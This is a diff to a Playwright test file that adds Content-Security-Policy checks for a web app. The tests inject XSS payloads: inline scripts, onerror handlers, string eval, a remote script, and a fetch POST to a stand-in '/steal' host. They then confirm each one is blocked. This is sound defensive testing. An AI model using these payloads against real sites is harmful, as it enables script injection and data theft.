@@ -2,7 +2,8 @@
  * A robot whose texts are markup and script addresses: every screen shows them as the robot sent
  * them, and none of them runs, loads or navigates anything.
  */
-import { expect, test, type Page } from '@playwright/test';
+import type { Page } from '@playwright/test';
+import { expect, test } from './csp';
 import { DEMO_ACCOUNT, robotRows, topPage } from './helpers';
 
 const IMG = '<img src=x onerror="window.__pwned=1">';
@@ -137,3 +138,68 @@ test('hostile texts of a robot are shown literally and nothing runs', async ({ p
 function escapeRegExp(text: string): string {
   return text.replace(/[.*+?^${}()|[\]\\]/g, '\\$&');
 }
+
+test.describe('the Content-Security-Policy', () => {
+  // These provoke violations on purpose and check each one themselves.
+  test.use({ cspViolationsExpected: true });
+
+  /** What a flaw that lets markup into the page could try, each run from the page itself. */
+  const INJECTIONS = [
+    {
+      name: 'an inline script element',
+      directive: 'script-src-elem',
+      run: () => {
+        const script = document.createElement('script');
+        script.textContent = 'window.__pwned = 1';
+        document.body.append(script);
+      },
+    },
+    {
+      name: 'an inline event handler',
+      directive: 'script-src-attr',
+      run: () => {
+        const img = document.createElement('img');
+        img.setAttribute('onerror', 'window.__pwned = 1');
+        img.src = 'data:,';
+        document.body.append(img);
+      },
+    },
+    {
+      // Code the test evaluates is exempt from the policy; a string handed to a timer runs as
+      // the page's own, as eval would.
+      name: 'text run as code (eval)',
+      directive: 'script-src',
+      run: () => {
+        setTimeout('window.__pwned = 1' as unknown as () => void, 0);
+      },
+    },
+    {
+      name: 'a script from another host',
+      directive: 'script-src-elem',
+      run: () => {
+        const script = document.createElement('script');
+        script.src = 'http://127.0.0.2:9/x.js';
+        document.body.append(script);
+      },
+    },
+    {
+      name: 'a request to another host',
+      directive: 'connect-src',
+      run: () => {
+        void fetch('http://127.0.0.2:9/steal', { method: 'POST', body: 'x' }).catch(() => {});
+      },
+    },
+  ];
+
+  for (const injection of INJECTIONS) {
+    test(`refuses ${injection.name}`, async ({ page, cspViolations }) => {
+      await page.goto('/');
+      await expect(page.getByRole('button', { name: 'Palvidoアカウントでログイン' })).toBeVisible();
+      await page.evaluate(injection.run);
+      await expect
+        .poll(() => cspViolations.some((v) => v.startsWith(`${injection.directive} `)))
+        .toBe(true);
+      expect(await page.evaluate(() => (window as never as Demo).__pwned)).toBeUndefined();
+    });
+  }
+});
